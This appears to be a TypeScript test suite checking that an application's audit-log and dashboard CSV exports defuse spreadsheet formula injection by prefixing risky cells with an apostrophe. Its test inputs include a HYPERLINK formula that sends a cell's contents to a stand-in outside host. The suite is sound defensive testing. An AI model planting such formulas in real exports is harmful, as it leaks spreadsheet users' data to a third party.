import assert from 'node:assert/strict';
import { after, before, describe, it } from 'node:test';
import { auditLog } from '../src/staff/auditLog.ts';
import { dialects } from './support/dialects.ts';
import { addStaff, signIn, staffCall } from './support/staffClient.ts';
import type { SignedInStaff } from './support/staffClient.ts';
import { openTestServer } from './support/testServer.ts';
import type { TestServer } from './support/testServer.ts';

/** The cells of a CSV as a spreadsheet reads them: ';' between, quotes doubled, CRLF lines. */
function cellsOf(csv: string): string[][] {
  const text = csv.replace(/^\u{FEFF}/u, '');
  const rows: string[][] = [];
  let row: string[] = [];
  let cell = '';
  let quoted = false;
  for (let at = 0; at < text.length; at += 1) {
    const char = text[at];
    if (quoted) {
      if (char !== '"') cell += char;
      else if (text[at + 1] === '"') {
        cell += '"';
        at += 1;
      } else quoted = false;
    } else if (char === '"') quoted = true;
    else if (char === ';') {
      row.push(cell);
      cell = '';
    } else if (char === '\r' && text[at + 1] === '\n') {
      row.push(cell);
      rows.push(row);
      row = [];
      cell = '';
      at += 1;
    } else cell += char;
  }
  if (cell || row.length > 0) rows.push([...row, cell]);
  return rows;
}

// What a spreadsheet would run or take for a formula at the start of a cell.
const formulaStarts: [string, string][] = [
  ['equals', '=HYPERLINK("http://a.example/?x="&A1;"ver")'],
  ['plus', '+55 11 99999-0000'],
  ['minus', '-2+3'],
  ['at', '@SOMA(A1:A9)'],
  ['tab', '\t=1+1'],
  ['carriage return', '\r=1+1'],
];

for (const dialect of dialects) {
  describe(`CSV exports defuse formulas on ${dialect}`, () => {
    let test: TestServer;
    let gestor: SignedInStaff;
    const csvOf = async (path: string, query: Record<string, string | number>) => {
      const answer = await staffCall(test, path, { query, ...gestor });
      assert.equal(answer.status, 200, answer.raw);
      return cellsOf(answer.raw);
    };

    before(async () => {
      test = await openTestServer(dialect);
      gestor = await signIn(
        test,
        await addStaff(test, `gestor-csv@${dialect}.example`, [{ role: 'gestor', unitIds: null }]),
        () => new Date(),
      );
    });
    after(() => test.close());

    it('starts every audit cell that a spreadsheet would take for a formula with an apostrophe, and leaves the others as they are', async () => {
      const at = '2021-05-05T15:00:00.000Z';
      const cases = [...formulaStarts, ['plain text', 'Consulta de rotina'] as [string, string]];
      for (const [, text] of cases) {
        // The same text as the member's name and as the detail: two columns of one row.
        await auditLog.append(test.server.deps.store.db, { id: null, name: text }, at, [
          { action: 'staff.view', detail: text },
        ]);
      }
      const [header, ...rows] = await csvOf('/audit.csv', { from: '2021-05-05', to: '2021-05-05' });
      const name = header.indexOf('servidor');
      const detail = header.indexOf('detalhes');
      assert.equal(rows.length, cases.length);
      for (const [index, [label, text]] of cases.entries()) {
        const expected = label === 'plain text' ? text : `'${text}`;
        assert.deepEqual([rows[index][name], rows[index][detail]], [expected, expected], label);
      }
    });

    it('starts a dashboard cell that a spreadsheet would take for a formula with an apostrophe', async () => {
      for (const [label, text] of formulaStarts) {
        // A unit named so before names were checked; the CSV names the unit on every line.
        const unit = await test.server.deps.store.db
          .insertInto('units')
          .values({ name: text, address: '', neighborhood: '', phone: '' })
          .returning('id')
          .executeTakeFirstOrThrow();
        const [header, ...rows] = await csvOf('/dashboard.csv', {
          period: 'semana',
          date: '2021-05-05',
          unit: unit.id,
        });
        const named = rows.filter((row) => row[header.indexOf('unidade')] !== 'Toda a rede');
        assert.ok(named.length > 0, label);
        for (const row of named) assert.equal(row[header.indexOf('unidade')], `'${text}`, label);
        const cells = [header, ...rows].flat();
        assert.deepEqual(
          cells.filter((cell) => /^[=+\-@\t\r]/.test(cell)),
          [],
          label,
        );
      }
    });
  });
}
